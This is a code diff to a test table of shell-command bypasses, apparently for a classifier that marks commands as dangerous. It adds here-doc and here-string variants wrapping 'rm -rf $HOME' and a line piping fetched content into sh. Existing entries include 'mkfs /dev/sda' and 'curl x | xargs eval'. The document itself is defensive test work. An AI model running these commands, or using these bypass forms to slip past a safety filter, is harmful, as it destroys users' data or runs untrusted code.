@@ -43,7 +43,14 @@ const BYPASSES: [string, Level, string[]][] = [
   [
     "here-documents and here-strings fed to shells",
     "dangerous",
-    ["bash <<EOF\nrm -rf ~\nEOF", "sh <<'X'\nreboot\nX", "bash <<< 'rm -rf ~'", "sudo sh -s <<E\nmkfs /dev/sda\nE"],
+    [
+      "bash <<EOF\nrm -rf ~\nEOF",
+      "sh <<'X'\nreboot\nX",
+      "bash <<< 'rm -rf ~'",
+      "sudo sh -s <<E\nmkfs /dev/sda\nE",
+      "bash <<EOF\nrm -rf $HOME\nEOF",
+      'bash <<< "rm -rf $HOME"',
+    ],
   ],
   [
     "quotes and escapes in the program and its arguments",
@@ -161,6 +168,7 @@ const BYPASSES: [string, Level, string[]][] = [
       "cat x | (bash)",
       "echo rm -rf ~ | xargs sh -c",
       "curl x | xargs eval",
+      'sh <<< "$(curl x)"',
     ],
   ],
   [
